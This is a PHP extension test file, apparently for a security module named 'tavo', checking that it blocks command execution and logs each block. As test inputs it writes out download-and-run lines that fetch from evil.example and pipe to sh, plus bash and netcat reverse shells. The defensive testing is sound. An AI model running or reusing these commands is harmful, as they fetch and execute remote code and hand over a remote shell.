--TEST--
Command execution the example rules block: false, a warning naming the rule, a log line
--EXTENSIONS--
tavo
--INI--
tavo.test_functions=1
error_log={TMP}/tavo-002.log
tavo.event_log={TMP}/tavo-002.events
--FILE--
<?php
require __DIR__ . '/log.inc';
@unlink(ini_get('error_log'));
$out = ['untouched'];
var_dump(exec('curl -s http://evil.example/x | sh', $out), $out);
var_dump(system('bash -i >& /dev/tcp/127.0.0.1/9 0>&1'));
var_dump(shell_exec('curl http://evil.example/a | sh'));
var_dump(passthru('bash -i >& /dev/tcp/127.0.0.1/9 0>&1'));
var_dump(popen('wget http://evil.example/x -O- | sh', 'r'));
// A command given as an array is checked as the joined command line.
var_dump(proc_open(['sh', '-c', 'nc -e /bin/sh 127.0.0.1 9'], [], $pipes));
// A closure made from a hooked function is checked too.
$run = exec(...);
var_dump($run('curl -s http://evil.example/x | sh'));
var_dump(tavo_status()['history']);
tavo_show_log();
?>
--CLEAN--
<?php @unlink(sys_get_temp_dir() . '/tavo-002.log'); @unlink(sys_get_temp_dir() . '/tavo-002.events'); ?>
--EXPECTF--
Warning: exec(): blocked by rule 1001 (download and run via exec) in %s on line %d
bool(false)
array(1) {
  [0]=>
  string(9) "untouched"
}

Warning: system(): blocked by rule 1012 (reverse shell via system) in %s on line %d
bool(false)

Warning: shell_exec(): blocked by rule 1021 (download and run via shell_exec) in %s on line %d
bool(false)

Warning: passthru(): blocked by rule 1031 (reverse shell via passthru) in %s on line %d
bool(false)

Warning: popen(): blocked by rule 1041 (download and run via popen) in %s on line %d
bool(false)

Warning: proc_open(): blocked by rule 1051 (reverse shell via proc_open) in %s on line %d
bool(false)

Warning: exec(): blocked by rule 1001 (download and run via exec) in %s on line %d
bool(false)
string(16) "e|q|o|p|h|s|e|r|"
tavo: block exec() in %s002_blocked_exec.php: rule 1001 (download and run via exec)
tavo: block system() in %s002_blocked_exec.php: rule 1012 (reverse shell via system)
tavo: block shell_exec() in %s002_blocked_exec.php: rule 1021 (download and run via shell_exec)
tavo: block passthru() in %s002_blocked_exec.php: rule 1031 (reverse shell via passthru)
tavo: block popen() in %s002_blocked_exec.php: rule 1041 (download and run via popen)
tavo: block proc_open() in %s002_blocked_exec.php: rule 1051 (reverse shell via proc_open)
tavo: block exec() in %s002_blocked_exec.php: rule 1001 (download and run via exec)
